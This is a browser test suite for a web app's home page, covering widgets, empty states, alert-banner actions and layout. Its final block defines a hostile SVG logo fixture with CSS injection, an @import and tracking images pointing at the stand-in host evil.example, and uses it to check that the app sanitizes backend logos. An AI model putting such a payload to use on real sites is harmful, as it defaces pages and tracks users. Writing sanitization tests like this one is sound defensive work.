/*
 * Drives the home page in a real browser and checks which widgets, banners and empty states an
 * account gets, and how they are laid out. A test takes a fresh page from the shared browser,
 * signs in, opens a route, polls the DOM until it shows what is expected, and closes its context
 * last. What the app posted is read back from the sandbox's request log instead of being
 * intercepted. Only the logo tests replace a backend answer, and they register that route before
 * the page opens.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';

import {
  DESKTOP,
  PHONE,
  type Viewport,
  appUrl,
  loginFromPage,
  newPage,
  newPhoneBrowserPage,
  openSignedIn,
  sandboxRequests,
  useBrowser,
} from './support/browser';
import { scaled } from './support/timing';

/**
 * This is a getter, not the browser itself: tests call `browser()` when they run, not while the
 * module loads.
 */
const browser = useBrowser();

/**
 * Signs in from the login page, then boots the app again on the home route, so home starts with
 * the session already in place. The returned object also carries the context, which the caller has
 * to close.
 */
async function openHome(email: string, viewport: Viewport = PHONE, phone = false) {
  // With `phone` set, the `viewport` argument is not used.
  const opened = phone ? await newPhoneBrowserPage(browser()) : await newPage(browser(), viewport);
  const { page } = opened;
  await page.goto(appUrl('/#/login'));
  await page.waitForSelector('app-root ion-app', { state: 'attached' });
  expect((await loginFromPage(page, email)).status).toBe(200);
  // The login and home addresses differ only in their hash, and going from one to the other would
  // stay in the same document. Passing through a blank page forces a full load of the app.
  await page.goto('about:blank');
  await page.goto(appUrl('/#/app/home'));
  // The header being attached says only that home has rendered. Widgets may still be loading, so
  // each test waits for the ones it reads.
  await page.waitForSelector('app-home app-page-header', { state: 'attached' });
  return opened;
}

/**
 * Lists the custom elements of one column in document order, looking at its children and
 * grandchildren so that a widget inside a plain wrapper still counts. A `div` around `app-x` gives
 * just `app-x`. An absent column also reads as `[]`, so a test that expects `[]` first waits for
 * the columns to exist.
 */
const column = (page: Page, side: 'left' | 'right') =>
  page.evaluate(
    (cls) =>
      [...(document.querySelector(`app-home .${cls}`)?.querySelectorAll(':scope > *, :scope > * > *') ?? [])]
        .map((e) => e.tagName.toLowerCase())
        .filter((t) => t.startsWith('qvm-') || t.startsWith('app-')),
    side === 'left' ? 'home__components-left-col' : 'home__components-right-col',
  );

/**
 * Keeps only the calls that report what the member did with the alert. The exact counts expected
 * below need a log without such calls from before the test.
 */
const userActions = async () =>
  (await sandboxRequests()).filter((r) => r.path === '/highpriorityalerts/high_priority_alert/user_action');

describe('home page', () => {
  it('shows the header, loading cards, then the mapped widgets in their columns', async () => {
    const { page, context, errors } = await openHome('home@sandbox.test', DESKTOP);
    await expect
      .poll(() => page.locator('app-home app-page-header h1').first().textContent())
      .toContain('Home');
    await page.waitForSelector('app-home app-qvm-daily-activities-carousel qvm-daily-activities-card');
    expect(await column(page, 'left')).toEqual(['app-qvm-daily-activities-carousel']);
    // The chat section is filtered out of the comparison below and checked by its own count
    // instead.
    const right = await column(page, 'right');
    // The migration banner is placed for everyone and shows only when the backend offers it.
    expect(right.filter((t) => !t.endsWith('chat-section'))).toEqual([
      'qvm-orlune-banner',
      'qvm-healthcare-header',
      'app-qvm-insurance-and-care-team',
    ]);
    // The banner's host element is in the column, as the list above shows, but it has drawn
    // nothing inside.
    expect(await page.locator('qvm-orlune-banner [resource-id="orluneBanner"]').count()).toBe(0);
    expect(await page.locator('[resource-id="qvmChatSection"]').count()).toBe(1);
    // The shortcuts announced themselves: the healthcare header shows.
    await page.waitForSelector('qvm-healthcare-header [resource-id="qvmHealthcareHeaderTxt"]');
    // Community is on for this employer and has its pages; so do the new notifications.
    await page.waitForSelector('app-home #homeCommunityButton');
    await page.waitForSelector('app-home #homeNotificationsBell', { state: 'attached' });
    expect(await page.locator('app-home qvm-loading-card').count()).toBe(0);
    // The member's health guide is open: the section opens the live chat.
    await expect.poll(() => page.locator('[resource-id="qvmChatStatus"]').innerText()).toBe('Available');
    await page.locator('[resource-id="qvmChatSectionButton"]').click();
    await page.locator('qvm-chat-modal').waitFor({ timeout: scaled(15000) });
    expect(errors).toEqual([]);
    await context.close();
  });

  it('gives a member without features an empty page, without community button or bell dot', async () => {
    // The default phone viewport is used here without the `phone` flag, so the page comes from
    // `newPage`.
    const { page, context, errors } = await openHome('other@sandbox.test');
    await page.waitForSelector('app-home .home__columns');
    // A loading card's tag starts with `qvm-` too, so one standing in a column would be listed.
    // The cards have to be gone before the columns are expected to be empty.
    await expect.poll(() => page.locator('app-home qvm-loading-card').count()).toBe(0);
    expect(await column(page, 'left')).toEqual([]);
    expect(await column(page, 'right')).toEqual([]);
    expect(await page.locator('#homeCommunityButton').count()).toBe(0);
    expect(await page.locator('app-home .app-page-header__dot_action').count()).toBe(0);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('shows the alert banner with the first name; dismissing posts DISMISS once and removes it', async () => {
    const { page, context } = await openHome('home@sandbox.test', DESKTOP);
    const banner = page.locator('qvm-high-priority-alert');
    await banner.waitFor({ state: 'visible' });
    expect(await banner.textContent()).toContain('Jordan, it is time for your annual check-up');
    await banner.locator('[resource-id="hpaLearnMore"]').first().click();
    await page.waitForSelector('qvm-high-priority-alert-sheet [resource-id="hpaSheet"]');
    await page.getByText('Dismiss', { exact: true }).click();
    await banner.waitFor({ state: 'detached' });
    // The banner can leave the DOM before its post is logged, so the count is polled instead of
    // read once.
    await expect.poll(async () => (await userActions()).length).toBe(1);
    const [post] = await userActions();
    // Only these two fields are compared; the body may carry others.
    expect(post.body).toMatchObject({ guid: 'hpa-critical-1101', actionPerformed: 'DISMISS' });
    await context.close();
  });

  it('posts NO_ACTION once when the member signs out with the banner up', async () => {
    const { page, context } = await openHome('home@sandbox.test', DESKTOP);
    await page.locator('qvm-high-priority-alert').waitFor({ state: 'visible' });
    // Only the hash changes, so the running app handles the sign-out itself while the banner is
    // still up. A full page load would tear the banner down in another way.
    await page.goto(appUrl('/#/logout'));
    await expect
      .poll(async () =>
        (await userActions()).map((r) => (r.body as { actionPerformed?: string })?.actionPerformed),
      )
      .toEqual(['NO_ACTION']);
    await context.close();
  });

  it('opens the download modal on a phone once, and not again within seven days', async () => {
    // The last argument asks for the phone browser page instead of a desktop browser with a narrow
    // viewport.
    const { page, context } = await openHome('other@sandbox.test', PHONE, true);
    await page.waitForSelector('download-app-modal [resource-id="qvmContinueMdotBtn"]');
    await page.locator('download-app-modal [resource-id="qvmContinueMdotBtn"]').click();
    await page.waitForSelector('download-app-modal', { state: 'detached' });
    // Reloading in the same context keeps its cookies and storage, so what the app remembered
    // about the modal survives. A new context would start without it.
    await page.reload();
    await page.waitForSelector('app-home .home__columns');
    // An absence cannot be waited for, so the modal gets a fixed time in which it could appear
    // before it is counted.
    await page.waitForTimeout(800);
    expect(await page.locator('download-app-modal').count()).toBe(0);
    await context.close();
  });

  it('hides the banner on the excluded pages', async () => {
    const { page, context } = await openHome('home@sandbox.test', DESKTOP);
    const banner = page.locator('qvm-high-priority-alert');
    await banner.waitFor({ state: 'visible' });
    await page.goto(appUrl('/#/app/community'));
    // Not visible covers both a banner that is hidden and one removed from the DOM.
    await expect.poll(() => banner.isVisible()).toBe(false);
    await context.close();
  });
});

describe('a home without widgets', () => {
  // Members whose widgets are created but each has nothing to show get the empty state as well.
  it.each([
    ['other@sandbox.test', PHONE, null],
    ['member@sandbox.test', PHONE, null],
    ['settings@sandbox.test', PHONE, null],
    ['member@sandbox.test', DESKTOP, '[resource-id="qvmHomeEmptyStateCard"]'],
    ['ap.north01@sandbox.test', PHONE, 'text=Your healthcare'],
  ])('%s at %o sees the empty state unless a widget shows %s', async (email, viewport, widget) => {
    // A null widget means the empty state is expected. Otherwise the named widget must show and
    // the empty state must be gone.
    const { page, context, errors } = await newPage(browser(), viewport);
    await openSignedIn(page, email, '/app/home');
    const state = page.locator('app-home [resource-id="homeEmptyState"]');
    if (!widget) {
      await expect.poll(() => state.innerText(), { timeout: scaled(20000) }).toContain('Nothing here yet');
    } else {
      // The search stays inside home so that the same text elsewhere in the frame does not match.
      // `first()` is needed because the locator would reject several matches.
      await page
        .locator('app-home')
        .locator(widget)
        .first()
        .waitFor({ timeout: scaled(20000) });
      // This is checked after the widget has shown. Earlier, a count of 0 could just mean that
      // nothing had rendered yet.
      await expect.poll(() => state.count()).toBe(0);
    }
    expect(errors).toEqual([]);
    await context.close();
  });
});

describe('home widgets in their columns', () => {
  it('leaves no gap under the personalized cards: each card fills its row, and silent widgets take no room', async () => {
    const { page, context } = await newPage(browser());
    await openSignedIn(page, 'pfy@sandbox.test', '/app/home');
    await page.locator('qvm-personalized-carousel .personalized-carousel__slide').first().waitFor();
    await page.locator('app-home qvm-async-promotion-host').first().waitFor();
    // Measures from the bottom of the first card to the top of the next element that takes up
    // room. A card ending at 612.4 with the next widget starting at 640.6 gives 28, within the
    // limit of 40.
    const gap = () =>
      page.evaluate(() => {
        const card = document.querySelector('.personalized-carousel__slide > *')!.getBoundingClientRect();
        const widget = document.querySelector('app-home qvm-personalized-for-you-carousel')!;
        // Both columns are flattened into one list in document order. The carousel has to be a
        // column's direct child: `indexOf` would otherwise give -1 and the search would start at
        // the first widget.
        const hosts = [...document.querySelectorAll('app-home .home__columns > div > *')];
        const next = hosts
          .slice(hosts.indexOf(widget) + 1)
          .find((el) => el.getBoundingClientRect().height > 0)!
          .getBoundingClientRect();
        return Math.round(next.top - card.bottom);
      });
    // The row's padding, the widget's margin and one column gap.
    await expect.poll(gap).toBeLessThanOrEqual(40);
    await context.close();
  });
});

describe('the alert banner in the frame', () => {
  it.each([
    ['phone', PHONE],
    ['desktop', DESKTOP],
  ])(
    'stands right above the page, which ends at the tab bar or the window, at %s size',
    async (_size, viewport) => {
      const { page, context } = await newPage(browser(), viewport);
      await openSignedIn(page, 'home@sandbox.test', '/app/home');
      const banner = page.locator('qvm-high-priority-alert');
      await banner.waitFor({ state: 'visible', timeout: scaled(20000) });
      await page.locator('app-home app-page-header').waitFor();
      const bar = page.locator('app-nav-bottom');
      // The tab bar is awaited on the phone only. At desktop size the page is measured against the
      // window's bottom instead.
      if (viewport === PHONE) await bar.waitFor({ state: 'visible', timeout: scaled(20000) });
      const layout = () =>
        page.evaluate(() => {
          const box = (selector: string) => document.querySelector(selector)?.getBoundingClientRect();
          // A hidden bar still has a box, but of zero height, so `floor` uses the bar only when it
          // has a height. A visible bar starting at 780 gives 780; without one, `floor` is the
          // window's inner height.
          const tabBar = box('app-nav-bottom');
          return {
            bannerBottom: Math.round(box('qvm-high-priority-alert')!.bottom),
            pageTop: Math.round(box('app-home')!.top),
            pageBottom: Math.round(box('app-home')!.bottom),
            floor: Math.round(tabBar && tabBar.height ? tabBar.top : window.innerHeight),
          };
        });
      await expect
        .poll(async () => {
          // All four edges come from one evaluation, so they describe the same moment even while
          // the layout is still moving.
          const { bannerBottom, pageTop, pageBottom, floor } = await layout();
          return { top: pageTop - bannerBottom, bottom: pageBottom - floor };
        })
        .toEqual({ top: 0, bottom: 0 });
      await context.close();
    },
  );
});

describe('a logo from the backend', () => {
  // The style rules aim at the page around the logo and the links at another host. As inline SVG
  // the rules would apply to the whole document, not just the picture.
  const HOSTILE_LOGO =
    '<svg xmlns="http://www.w3.org/2000/svg"><style>@import \'https://evil.example/x.css\'; ' +
    'body{background:red !important} ion-content{display:none !important} ' +
    '*{background-image:url(https://evil.example/track.png)}</style>' +
    '<image href="https://evil.example/i.png" width="4" height="4"></image>' +
    '<use href="https://evil.example/s.svg#x"></use><text y="8">Logo</text></svg>';

  // Home draws the logo in its page header on a phone only; the agreements header draws it on a desktop.
  it.each([
    ['home', PHONE, 'employer@sandbox.test', '/app/home', 'app-home', '.app-page-header__logo svg text'],
    ['home', DESKTOP, 'employer@sandbox.test', '/app/home', 'app-home', ':text("Latest from Acme")'],
    [
      'the agreements header',
      DESKTOP,
      'agreements@sandbox.test',
      '/app/update_agreement',
      'app-update-agreement',
      '.ungated-header__logo svg text',
    ],
  ])(
    'on %s at %o styles nothing outside its box and fetches nothing from elsewhere',
    async (_road, viewport, email, path, pageTag, drawn) => {
      const { page, context, errors } = await newPage(browser(), viewport);
      const outside: string[] = [];
      // Listening on the context before sign-in catches requests from the first load on, including
      // those of further pages in this context.
      context.on('request', (r) => {
        if (r.url().includes('evil.example')) outside.push(r.url());
      });
      await context.route('**/api/content/logos*', (route) =>
        route.fulfill({ contentType: 'image/svg+xml', body: HOSTILE_LOGO }),
      );
      await openSignedIn(page, email, path);
      // Attached, not visible: a restyled page may hide them, which the look below tells.
      await page
        .locator(`${pageTag} ${drawn}`)
        .first()
        .waitFor({ state: 'attached', timeout: scaled(20000) });
      // Two frames: whatever the picture's styles would fetch or paint has been asked for by now.
      await page.evaluate(
        () => new Promise((resolve) => requestAnimationFrame(() => requestAnimationFrame(resolve))),
      );
      // Reads the page after the logo is in place: the body's colour, whether the content is still
      // displayed, style elements left in an SVG, and elements whose computed background points to
      // the other host.
      const look = await page.evaluate((tag) => {
        const all = [...document.querySelectorAll('app-root *')];
        return {
          body: getComputedStyle(document.body).backgroundColor,
          content: getComputedStyle(document.querySelector(`${tag} ion-content`)!).display,
          styles: document.querySelectorAll('app-root svg style').length,
          fetched: all.filter((el) => getComputedStyle(el).backgroundImage.includes('evil.example')).length,
        };
      }, pageTag);
      expect(look.body).not.toBe('rgb(255, 0, 0)');
      expect(look).toMatchObject({ content: 'block', styles: 0, fetched: 0 });
      expect(outside).toEqual([]);
      expect(errors).toEqual([]);
      await context.close();
    },
  );
});
